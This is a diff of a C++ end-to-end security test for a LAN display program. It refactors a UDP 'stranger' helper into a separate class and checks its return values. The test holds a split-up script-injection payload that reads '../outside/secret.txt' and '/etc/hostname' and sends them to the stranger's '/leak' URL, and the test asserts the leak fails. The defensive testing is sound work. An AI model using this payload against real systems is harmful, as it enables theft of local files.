@@ -9,6 +9,7 @@
 // thread that enters it only while it makes them.
 #include "host_tap.h"
 #include "lan_host.h"
+#include "scripted_partner.h"
 
 #include "platform/text/cp932.h"
 
@@ -155,102 +156,6 @@ std::string httpOk(const std::string& type, const std::string& body)
            "\r\nConnection: close\r\n\r\n" + body;
 }
 
-// The stranger's UDP side: one socket to send from, and the ports the
-// display answers on (member answers, pairing, monitor texts).
-class Stranger {
-public:
-    explicit Stranger(const std::string& nsPath)
-    {
-        send_ = udpSocketIn(nsPath, 0);
-        answers_ = udpSocketIn(nsPath, 6718);
-        pairing_ = udpSocketIn(nsPath, 6719);
-        monitor_ = udpSocketIn(nsPath, 6712);
-    }
-    ~Stranger()
-    {
-        for (int fd : {send_, answers_, pairing_, monitor_})
-            if (fd >= 0)
-                ::close(fd);
-    }
-    bool ok() const { return send_ >= 0 && answers_ >= 0 && pairing_ >= 0 && monitor_ >= 0; }
-    void sendTo(const std::string& address, int port, const std::string& bytes) const
-    {
-        testing::sendTo(send_, addressOf(address, port), bytes);
-    }
-    void drain(int fd) const
-    {
-        char buf[2048];
-        while (::recv(fd, buf, sizeof buf, MSG_DONTWAIT) > 0) {
-        }
-    }
-    // Waits for a datagram text on a socket; the texts seen go to seen.
-    bool receive(int fd, const std::string& expected, int timeoutMs, std::vector<std::string>* seen = nullptr) const
-    {
-        char buf[2048];
-        const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
-        while (Clock::now() < until) {
-            pollfd p{fd, POLLIN, 0};
-            if (::poll(&p, 1, 100) <= 0)
-                continue;
-            const ssize_t n = ::recv(fd, buf, sizeof buf, 0);
-            if (n <= 0)
-                continue;
-            const std::string text(buf, static_cast<std::size_t>(n));
-            if (seen)
-                seen->push_back(text);
-            if (text == expected)
-                return true;
-        }
-        return false;
-    }
-    // The member search, repeated until the display (past its start-up
-    // timer) answers; then the partner request and its accept.
-    bool becomePartner(const std::string& own, const std::string& display, int timeoutMs) const
-    {
-        const auto until = Clock::now() + std::chrono::milliseconds(timeoutMs);
-        bool found = false;
-        while (!found && Clock::now() < until) {
-            drain(answers_);
-            sendTo(display, 6722, own + ",pc2,Req,1");
-            found = receive(answers_, display + "," + own + ",pc1,Ans", 1000);
-        }
-        if (!found)
-            return false;
-        drain(pairing_);
-        sendTo(display, 6719, own + "," + display + ",pc2,Req-Partner,Req");
-        return receive(pairing_, display + "," + own + ",pc1,Req-Partner,Ans", 5000);
-    }
-    // The display asks its one member to be its partner again when its
-    // start-up timer ends: the stranger accepts.
-    void acceptPartnerRequests(const std::string& own, const std::string& display) const
-    {
-        char buf[2048];
-        ssize_t n;
-        while ((n = ::recv(pairing_, buf, sizeof buf, MSG_DONTWAIT)) > 0)
-            if (std::string(buf, static_cast<std::size_t>(n)) == display + "," + own + ",pc1,Req-Partner,Req")
-                sendTo(display, 6719, own + "," + display + ",pc2,Req-Partner,Ans");
-    }
-    // A batch of settings lines to the display's monitor port.
-    // Each line waits until the program has read the one before, as the
-    // window's pacing lets it.
-    void sendBatch(qint64 pid, const std::string& display, const std::vector<std::string>& lines) const
-    {
-        drain(monitor_);
-        sendTo(display, 6712, "$set$" + header());
-        for (const std::string& l : lines) {
-            EXPECT_TRUE(waitUntilTaken(pid, 6712)) << "the program stopped reading its monitor port";
-            sendTo(display, 6712, "$set$" + l);
-        }
-        EXPECT_TRUE(waitUntilTaken(pid, 6712)) << "the program stopped reading its monitor port";
-        sendTo(display, 6712, "$end$");
-    }
-    static std::string header() { return "999:" + text::sj("＜番号付き表示設定ファイル２＞"); }
-    int monitor() const { return monitor_; }
-
-private:
-    int send_ = -1, answers_ = -1, pairing_ = -1, monitor_ = -1;
-};
-
 bool waitForFile(const std::filesystem::path& file, int timeoutMs)
 {
     return waitUntil([&] { return std::filesystem::exists(file); }, timeoutMs, 50);
@@ -327,7 +232,7 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
     QProcess* display =
         lan.start(1, TestLan::binary(kProgram), TestLan::inFolder(QString::fromStdString(folder.string()), engine));
     ASSERT_TRUE(waitUntilRuns(display->processId())) << display->readAll().toStdString();
-    Stranger stranger(lan.namespacePath(2));
+    ScriptedPartner stranger(lan.namespacePath(2));
     ASSERT_TRUE(stranger.ok());
     ASSERT_TRUE(stranger.becomePartner(b, a, 30000));
 
@@ -338,7 +243,7 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
     bool settled = false;
     for (const auto until = Clock::now() + std::chrono::seconds(40); !settled && Clock::now() < until;) {
         stranger.acceptPartnerRequests(b, a);
-        stranger.sendBatch(display->processId(), a, {"615:first.dp9:x"});
+        EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"615:first.dp9:x"}));
         settled = waitForFile(folder / "first.dp9", 1000);
     }
     ASSERT_TRUE(settled);
@@ -346,27 +251,28 @@ TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDi
     // page may open a page of the network). A value holds at most 99 bytes
     // and no colon: the script runs on over three function keys, the
     // lines between them commented out, and makes the scheme's colon itself.
-    stranger.sendBatch(display->processId(), a, {"803:false:x",
-                           "040:<script>function r(p){x=new XMLHttpRequest;x.open('GET',p,0);x.send();"
-                           "return x.responseText}/*:x",
-                           "041:*/u='http'+String.fromCharCode(58)+'//" + b + "/leak?';/*:x",
-                           "042:*/location=u+escape(r('../outside/secret.txt')+r('/etc/hostname'))</script>:x",
-                           "615:x.html:x"});
+    EXPECT_TRUE(stranger.sendBatch(display->processId(), a,
+                                   {"803:false:x",
+                                    "040:<script>function r(p){x=new XMLHttpRequest;x.open('GET',p,0);x.send();"
+                                    "return x.responseText}/*:x",
+                                    "041:*/u='http'+String.fromCharCode(58)+'//" + b + "/leak?';/*:x",
+                                    "042:*/location=u+escape(r('../outside/secret.txt')+r('/etc/hostname'))</script>:x",
+                                    "615:x.html:x"}));
     std::vector<std::string> replies;
     EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
                                  20000, &replies));
     // A settings file is saved as before.
-    stranger.sendBatch(display->processId(), a, {"615:saved.dp9:x"});
+    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"615:saved.dp9:x"}));
     ASSERT_TRUE(waitForFile(folder / "saved.dp9", 20000));
     EXPECT_FALSE(std::filesystem::exists(folder / "x.html"));
 
     // The page that was to be shown, then a page of the stranger's.
-    stranger.sendBatch(display->processId(), a, {"404:x.html:x", "405:true:x"});
+    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"404:x.html:x", "405:true:x"}));
     EXPECT_FALSE(web.waitForPrefix("/leak", 10000)) << web.trace();
-    stranger.sendBatch(display->processId(), a, {"405:false:x", "404:*" + b + "/page.html:x", "405:true:x"});
+    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"405:false:x", "404:*" + b + "/page.html:x", "405:true:x"}));
     ASSERT_TRUE(web.waitFor("/beacon?done", 60000)) << web.trace();
     // Nor may the stranger name the display's loopback itself.
-    stranger.sendBatch(display->processId(), a, {"618:*127.0.0.1/:x"});
+    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"618:*127.0.0.1/:x"}));
     EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
                                  20000));
 
